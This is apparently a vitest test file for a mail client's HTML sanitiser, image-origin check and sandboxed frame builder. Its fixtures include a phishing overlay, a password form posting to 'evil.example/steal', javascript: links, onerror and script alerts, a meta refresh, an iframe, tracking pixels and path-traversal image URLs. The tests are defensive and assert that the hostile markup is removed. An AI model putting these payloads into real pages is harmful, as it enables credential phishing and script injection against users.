/*
 * Runs mail HTML through the sanitiser, the picture check and the frame document builder, parsing
 * the documents that come back to query them as DOM. The first group covers which markup survives
 * and which script the frame's policy admits. The second covers which picture addresses count as
 * the file server's and what becomes of the others.
 */
import { describe, expect, it } from 'vitest';
import { mailFrameDocument, sanitizeMailHtml, shownMailHtml } from './mail_document';
import { isOwnPicture, pictureServer } from './mail_pictures';

const HOSTILE = '<style>body{background:red}</style><div style="position:fixed;inset:0">登录已过期</div>'
  + '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>'
  + '<a href="https://evil.example/p" target="_top">点此</a><a href="javascript:alert(1)">x</a><img src=x onerror="alert(2)"><script>alert(3)</script>'
  + '<meta http-equiv="refresh" content="0;url=https://evil.example"><iframe src="https://evil.example"></iframe>';

const LOOK = { fontSize: '13px', color: 'rgb(102, 102, 102)' };
const parse = (html: string) => new DOMParser().parseFromString(html, 'text/html');

describe('a mail body inside its frame', () => {
  it('keeps its styles, layers, pictures and links, and loses scripts, form controls and whatever loads a page', () => {
    const doc = parse(`<body>${sanitizeMailHtml(HOSTILE)}</body>`);
    // Each list collects the selectors that break its expectation: `kept` those that are missing,
    // `gone` those still present. Both must be empty, and a failure names the selector.
    expect({
      kept: ['style', 'div[style*="fixed"]', 'a[href="https://evil.example/p"]', 'img'].filter((s) => doc.querySelector(s) === null),
      gone: ['form', 'input', 'button', 'script', 'meta', 'iframe', '[onerror]', 'a[href^="javascript"]', '[target]'].filter((s) => doc.querySelector(s) !== null),
    }).toEqual({ kept: [], gone: [] });
  });

  it('admits no script but the measuring one, and sends every link to a window the sandbox refuses', () => {
    const shown = parse(mailFrameDocument(HOSTILE, LOOK));
    const measuring = parse(mailFrameDocument(HOSTILE, LOOK, 'n0nce'));
    const policy = (d: Document) => d.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '';
    expect([policy(shown), shown.querySelectorAll('script').length, shown.querySelector('base')?.getAttribute('target')])
      .toEqual([expect.stringContaining("script-src 'none'"), 0, '_blank']);
    // The nonce has to be the same in the policy and on the script tag, or the browser refuses the
    // script and no height is posted.
    expect([policy(measuring), [...measuring.querySelectorAll('script')].map((s) => s.getAttribute('nonce'))])
      .toEqual([expect.stringContaining("script-src 'nonce-n0nce'"), ['n0nce']]);
    // the body cannot close the head early and bring a policy of its own
    expect(shown.querySelectorAll('meta[http-equiv]').length).toBe(1);
  });
});

describe('pictures of a mail body', () => {
  const base = 'https://app.example/';
  const server = pictureServer('https://files.example/api/file/', base);
  const rule = { server, base, placeholder: 'https://app.example/assets/images/common/image_placeholder.png' };

  // Addresses count as resolved against the base: the `..` row becomes /api/secret.png, outside
  // the folder, the row starting with // takes https from the base, and /api/file/a.png lands on
  // app.example, not files.example. filexyz shares the leading text but is another folder.
  it.each([
    ['https://files.example/api/file/goods/a.png', true],
    ['https://files.example/api/file/../secret.png', false],
    ['https://files.example/api/filexyz/a.png', false],
    ['https://files.example.evil.test/api/file/a.png', false],
    ['//files.example/api/file/a.png', true],
    ['https://evil.example/pixel.png?u=1', false],
    ['/api/file/a.png', false],
    ['data:image/png;base64,AAAA', true],
    ['blob:https://app.example/1b2c', true],
    ['javascript:alert(1)', false],
  ])('%s is the file server\'s: %s', (src, own) => {
    expect(isOwnPicture(src, server, base)).toBe(own);
  });

  it('takes the file server of a relative base as the app host\'s folder, and none of an empty one', () => {
    // '/api/file' gains a trailing slash, which keeps a sibling such as filexyz from matching as a
    // prefix.
    expect([pictureServer('/api/file', base), pictureServer('', base), pictureServer('javascript:x', base)]).toEqual(['https://app.example/api/file/', null, null]);
  });

  it('shows outside pictures as the placeholder and drops the attributes that would fetch them; the policy admits only the file server', () => {
    // The second img has its src on the file server but its srcset elsewhere, so only the srcset
    // may go.
    const html = '<img id="a" src="https://evil.example/p.png"><img id="b" src="https://files.example/api/file/x.png" srcset="https://evil.example/2x.png 2x">'
      + '<picture><source srcset="https://evil.example/s.png"></picture><table background="https://evil.example/t.png"><tr><td>x</td></tr></table><video poster="https://evil.example/v.png"></video>';
    const doc = parse(`<body>${shownMailHtml(html, rule)}</body>`);
    expect({
      a: doc.querySelector('#a')?.getAttribute('src'),
      b: doc.querySelector('#b')?.getAttribute('src'),
      fetching: [...doc.querySelectorAll('[srcset], [background], [poster]')].map((el) => el.outerHTML),
    }).toEqual({ a: rule.placeholder, b: 'https://files.example/api/file/x.png', fetching: [] });
    // the stored text itself is not rewritten: the editor and the send keep the writer's addresses
    expect(sanitizeMailHtml(html)).toContain('src="https://evil.example/p.png"');
    // Passing the rule explicitly, with no nonce, keeps the expected sources independent of the
    // app's configured file server.
    const policy = parse(mailFrameDocument(html, LOOK, undefined, rule)).querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content');
    expect(policy).toContain(`img-src data: blob: https://files.example/api/file/ ${rule.placeholder};`);
    expect(policy).not.toMatch(/img-src[^;]*\bhttps?:(\s|;)/);
  });
});
